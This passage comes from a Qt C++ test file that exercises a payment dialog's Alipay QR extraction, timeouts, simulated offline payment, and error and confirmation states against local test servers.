    // The page does offer a link and a QR image, but both on a host that isn't listed, so the
    // attempts go on to the end as if it held none.
    void eighteenSnapshotsThenFailure()
    {
        serveCashier("<html><body><p>无二维码</p><a href=\"https://elsewhere.localhost/pay\">pay</a>"
                     "<img class=\"qrcode\" src=\"https://elsewhere.localhost/qr.png\"></body></html>");
        // Shortens the schedule so that the whole run fits into one wait: three intervals of 40 ms
        // and fifteen of 60 ms make 1020 ms of timer time, instead of the pace used by the shared
        // page.
        PaymentTimings quick;
        quick.submitDelayMs = 50;
        quick.firstSnapshotMs = 40;
        quick.laterSnapshotMs = 60;
        MemberServicePage page(m_settings, nullptr, quick);
        page.show();
        page.showPurchaseSession(formSession(form()));
        auto *snapshotTimer = page.paymentDialog()->findChild<QTimer *>(QStringLiteral("commercePaymentSnapshotTimer"));
        QList<int> intervals;
        connect(snapshotTimer, &QTimer::timeout, this, [&] { intervals << snapshotTimer->interval(); });
        QTRY_COMPARE_WITH_TIMEOUT(hintOf(page), QStringLiteral("未能从支付宝付款页提取二维码数据，请重新生成。"), TestSupport::kEventWaitMs);
        QCOMPARE(intervals.size(), 18);
        // The parentheses matter: QList<int>(3, 40) is three entries of 40, while braces would
        // make a list of the two numbers 3 and 40.
        QCOMPARE(intervals.mid(0, 3), QList<int>(3, 40));
        QCOMPARE(intervals.mid(3), QList<int>(15, 60));
        QCOMPARE(statusOf(page), QStringLiteral("状态：二维码生成失败"));
        QVERIFY(!qrReady(page));
        page.paymentDialog()->reject();
    }

    // With the cap at 1500 ms and the page's loop running for 4000 ms, the dialog has to give up
    // while the renderer is still busy. The failure must then survive the snapshot that answers
    // later.
    void extractionCapComesFirst()
    {
        // The cashier page keeps its renderer busy past the cap, so a snapshot
        // asked before the cap answers after it.
        serveCashier("<html><body><p>无二维码</p><script>setTimeout(function () {"
                     "var end = Date.now() + 4000; while (Date.now() < end) {} }, 20);</script></body></html>");
        PaymentTimings capped;
        capped.submitDelayMs = 50;
        capped.firstSnapshotMs = 10;
        capped.extractionCapMs = 1500;
        MemberServicePage page(m_settings, nullptr, capped);
        page.show();
        page.showPurchaseSession(formSession(form()));
        // The 20 seconds are part of the message's fixed text; the cap in this test is 1.5
        // seconds.
        QTRY_COMPARE_WITH_TIMEOUT(hintOf(page), QStringLiteral("超过 20 秒仍未提取到支付宝二维码数据，请重新生成。"), TestSupport::kEventWaitMs);
        QCOMPARE(statusOf(page), QStringLiteral("状态：二维码生成失败"));
        // Scripts answer in the order asked: once this one has, the late
        // snapshot has answered too.
        const auto probed = std::make_shared<bool>(false);
        page.paymentView()->page()->runJavaScript(QStringLiteral("1"), [probed](const QVariant &) { *probed = true; });
        QTRY_VERIFY_WITH_TIMEOUT(*probed, TestSupport::kEventWaitMs);
        // The same texts once more, now that the late answer has come in: it must neither bring
        // back a progress status nor replace the reason.
        QCOMPARE(statusOf(page), QStringLiteral("状态：二维码生成失败"));
        QCOMPARE(hintOf(page), QStringLiteral("超过 20 秒仍未提取到支付宝二维码数据，请重新生成。"));
        page.paymentDialog()->reject();
    }

    // The whole purchase with a payment link, over HTTP to CommerceStandin. The buy button's
    // rechargeRequested reaches purchasePoints(), and purchaseReady brings the session back to the
    // dialog. The locals depend on each other by pointer, so they are declared from the server up
    // to the recharge service and destroyed in the reverse order.
    void linkSessionThroughTheStandin()
    {
        CommerceStandin standin;
        QString error;
        QVERIFY2(standin.start(&error), qPrintable(error));
        HttpCommerceBackend backend(standin.clientOptions());
        AccountService account(&backend);
        RechargeService recharge(&account, &backend);
        MemberServicePage &page = *m_page;
        connect(&account, &AccountService::accountStateChanged, &page, &MemberServicePage::setAccountState);
        connect(&recharge, &RechargeService::catalogChanged, &page, &MemberServicePage::setCatalog);
        connect(&recharge, &RechargeService::purchaseBusyChanged, &page, &MemberServicePage::setPurchaseBusy);
        connect(&recharge, &RechargeService::purchaseReady, &page, &MemberServicePage::showPurchaseSession);
        connect(&recharge, &RechargeService::purchaseFailed, &page, &MemberServicePage::setPurchaseError);
        connect(&page, &MemberServicePage::rechargeRequested, &recharge, &RechargeService::purchasePoints);
        account.authenticate(demoPasswordSignIn());
        QTRY_VERIFY_WITH_TIMEOUT(account.isAuthenticated(), TestSupport::kEventWaitMs);
        recharge.refreshCatalog();
        // Buying needs a selected plan, and the selection appears after the catalog has arrived,
        // so the click has to wait for it.
        QTRY_VERIFY_WITH_TIMEOUT(!page.selectedRechargePlanId().isEmpty(), TestSupport::kEventWaitMs);
        // Connected after showPurchaseSession(), so by the time the spy has counted the signal the
        // page has already shown the session. That is why the code is checked below without a
        // wait.
        QSignalSpy ready(&recharge, &RechargeService::purchaseReady);
        QTest::mouseClick(child<QPushButton>(&page, "commerceBuyPoints"), Qt::LeftButton);
        QCOMPARE(statusOf(page), QStringLiteral("状态：正在创建订单"));
        // The order is still being created, so the amount shown now can't come from it.
        QCOMPARE(child<QLabel>(page.paymentDialog(), "commercePaymentAmount")->text(), QStringLiteral("金额：￥9.90"));
        QTRY_COMPARE_WITH_TIMEOUT(ready.count(), 1, TestSupport::kEventWaitMs);
        const PurchaseSession session = ready.first().first().value<PurchaseSession>();
        QVERIFY(qrReady(page));
        QVERIFY(qrArea(page)->property("paymentQrModuleCount").toInt() >= 21);
        QCOMPARE(statusOf(page), QStringLiteral("状态：等待支付"));
        QCOMPARE(confirmButton(page)->text(), QStringLiteral("我已完成支付"));
        if (zbarAvailable())
            QCOMPARE(decodeQr(qrArea(page)->pixmap().toImage()),
                     QString::fromLatin1(session.intent.paymentUrl.toEncoded()));

        // A link that the QR drawing refuses shows its error.
        PurchaseSession refused = session;
        // Replaces a link that was just shown as a code, so the test also covers that the ready
        // mark and the confirm button are taken back.
        refused.intent.paymentUrl = QUrl(QStringLiteral("http://pay.localhost/pay"));
        page.showPurchaseSession(refused);
        QCOMPARE(qrArea(page)->text(), QStringLiteral("支付二维码生成失败\n请关闭后重试"));
        QCOMPARE(hintOf(page), QStringLiteral("支付链接无效或协议不受支持"));
        QVERIFY(!confirmButton(page)->isEnabled());
        QVERIFY(!qrReady(page));
        // The page outlives the services. The connections are cut before the account state is
        // reset, so a late signal can't sign the page in again, and the next test doesn't inherit
        // them.
        disconnect(&account, nullptr, &page, nullptr);
        disconnect(&recharge, nullptr, &page, nullptr);
        disconnect(&page, nullptr, &recharge, nullptr);
        page.setAccountState(AccountViewState{});
    }

    // The same wiring over FakeCommerceBackend, including the confirmation. The dialog has to
    // offer a simulated payment and leave both the browser and the server alone.
    void localTestSessionConfirmsOffline()
    {
        FakeCommerceBackend backend;
        AccountService account(&backend);
        RechargeService recharge(&account, &backend);
        recharge.setPaymentConfirmationPolicy(1, 0);
        MemberServicePage &page = *m_page;
        connect(&account, &AccountService::accountStateChanged, &page, &MemberServicePage::setAccountState);
        connect(&recharge, &RechargeService::catalogChanged, &page, &MemberServicePage::setCatalog);
        connect(&recharge, &RechargeService::purchaseReady, &page, &MemberServicePage::showPurchaseSession);
        connect(&recharge, &RechargeService::paymentConfirmingChanged, &page, &MemberServicePage::setPaymentConfirming);
        connect(&recharge, &RechargeService::paymentConfirmed, &page, &MemberServicePage::setPaymentConfirmed);
        connect(&recharge, &RechargeService::paymentConfirmationFailed, &page,
                &MemberServicePage::setPaymentConfirmationError);
        connect(&page, &MemberServicePage::rechargeRequested, &recharge, &RechargeService::purchasePoints);
        connect(&page, &MemberServicePage::paymentConfirmationRequested, &recharge, &RechargeService::confirmPayment);
        account.authenticate(demoPasswordSignIn());
        QTRY_VERIFY(account.isAuthenticated());
        recharge.refreshCatalog();
        QTRY_VERIFY(!page.selectedRechargePlanId().isEmpty());
        // Counts on the server itself instead of using requests(), because this test doesn't call
        // serveCashier() and the base would still be that of an earlier one.
        const int requestsBefore = m_server.requestCount();
        QTest::mouseClick(child<QPushButton>(&page, "commerceBuyPoints"), Qt::LeftButton);
        QTRY_COMPARE(confirmButton(page)->text(), QStringLiteral("模拟支付成功"));
        QCOMPARE(qrArea(page)->text(), QStringLiteral("本地测试支付\n不生成真实二维码"));
        QCOMPARE(hintOf(page), QStringLiteral("本地测试支付：不会打开支付宝或扣款。"));
        QVERIFY(page.paymentView()->isHidden());
        QVERIFY(confirmButton(page)->isEnabled());
        // Made after the page's own connection to paymentConfirmed, so once it has counted the
        // signal the page has already accepted and closed the dialog.
        QSignalSpy confirmed(&recharge, &RechargeService::paymentConfirmed);
        QTest::mouseClick(confirmButton(page), Qt::LeftButton);
        QTRY_COMPARE(confirmed.count(), 1);
        QVERIFY(!page.paymentDialog()->isVisible());
        QCOMPARE(page.paymentDialog()->result(), int(QDialog::Accepted));
        QCOMPARE(page.paymentView()->url(), QUrl(QStringLiteral("about:blank")));
        QCOMPARE(m_server.requestCount(), requestsBefore);
        disconnect(&account, nullptr, &page, nullptr);
        disconnect(&recharge, nullptr, &page, nullptr);
        disconnect(&page, nullptr, &recharge, nullptr);
        page.setAccountState(AccountViewState{});
    }

    // No service is connected, so nobody answers rechargeRequested and the dialog stays in its
    // order-creating state, where its texts can be compared at leisure. This relies on earlier
    // tests having cut their connections to the shared page.
    void validityQuestionYesStartsThePurchase()
    {
        MemberServicePage &page = *m_page;
        AccountViewState state;
        state.authenticated = true;
        page.setAccountState(state);
        CommercePlan plan;
        plan.id = QStringLiteral("p-30");
        plan.name = QStringLiteral("1,234 点");
        plan.amountCents = 1234;
        plan.points = 1234;
        // The limited validity is what makes the page ask before it starts the purchase.
        plan.validityDays = 30;
        page.setCatalog(CommerceCatalog{{plan}});
        UiTest::ModalAnswerer answerer;
        // Prepared before the click: a modal question holds mouseClick() until it is answered, so
        // a line after the click would come too late.
        answerer.answer(QStringLiteral("Yes"));
        QSignalSpy recharge(&page, &MemberServicePage::rechargeRequested);
        QTest::mouseClick(child<QPushButton>(&page, "commerceBuyPoints"), Qt::LeftButton);
        QVERIFY(answerer.failures().isEmpty());
        QCOMPARE(recharge.count(), 1);
        QCOMPARE(recharge.first().first().toString(), QStringLiteral("p-30"));
        QVERIFY(page.paymentDialog()->isVisible());
        QCOMPARE(statusOf(page), QStringLiteral("状态：正在创建订单"));
        QCOMPARE(child<QLabel>(page.paymentDialog(), "commercePaymentAmount")->text(),
                 QStringLiteral("金额：￥12.34"));
        QCOMPARE(qrArea(page)->text(), QStringLiteral("正在生成支付信息\n请稍等..."));
        QVERIFY(!confirmButton(page)->isEnabled());
        // The shared page goes back to signed out and without plans, so that p-30 is not still
        // selected in a later test.
        page.setAccountState(AccountViewState{});
        page.setCatalog(CommerceCatalog{});
    }

    // Calls the page's slots directly, in the order in which a service would, to go through states
    // that a successful purchase passes over.
    void purchaseErrorAndConfirmationStates()
    {
        MemberServicePage &page = *m_page;
        page.showPurchaseLoading(ProductKind::PointsRecharge, 0);
        // An amount of 0 is shown as unknown, not as a price of ￥0.00.
        QCOMPARE(child<QLabel>(page.paymentDialog(), "commercePaymentAmount")->text(), QStringLiteral("金额：--"));
        QCOMPARE(page.paymentDialog()->windowTitle(), QStringLiteral("点数充值"));
        // The message contains markup on purpose. The label's text() returns the same string
        // whether or not it is rendered as rich text, so richTextProblems() is needed besides the
        // comparison.
        page.setPurchaseError(QStringLiteral("<b>订单创建失败</b>"));
        QCOMPARE(statusOf(page), QStringLiteral("状态：生成失败"));
        QCOMPARE(qrArea(page)->text(), QStringLiteral("支付信息生成失败\n请关闭后重试"));
        QCOMPARE(hintOf(page), QStringLiteral("<b>订单创建失败</b>"));
        QVERIFY(UiTest::richTextProblems(page.paymentDialog()).isEmpty());

        PurchaseSession session;
        session.order.id = QStringLiteral("o-9");
        session.order.orderNumber = QStringLiteral("N-9");
        session.order.amountCents = 990;
        session.intent.orderId = QStringLiteral("o-9");
        session.intent.paymentUrl = QUrl(QStringLiteral("https://qr.pay.localhost/bax9"));
        page.showPurchaseSession(session);
        QCOMPARE(child<QLabel>(page.paymentDialog(), "commercePaymentAmount")->text(), QStringLiteral("金额：￥9.90"));
        page.setPaymentConfirming(true);
        QCOMPARE(confirmButton(page)->text(), QStringLiteral("正在确认..."));
        QCOMPARE(statusOf(page), QStringLiteral("状态：正在确认"));
        // Arrives while confirming is still switched on. The error alone has to enable the button
        // again, so that the user can retry; its caption returns to normal with
        // setPaymentConfirming(false).
        page.setPaymentConfirmationError(QStringLiteral("订单尚未支付"));
        QCOMPARE(statusOf(page), QStringLiteral("状态：待确认"));
        QVERIFY(confirmButton(page)->isEnabled());
        page.setPaymentConfirming(false);
        QCOMPARE(confirmButton(page)->text(), QStringLiteral("我已完成支付"));
    }
};

// The class is defined in this source file alone, so other code gets the test through this
// function, as a plain QObject that the caller owns.
std::unique_ptr<QObject> makePaymentDialogTest()
{
    return std::make_unique<PaymentDialogTest>();
}

#include "tst_PaymentDialog.moc"
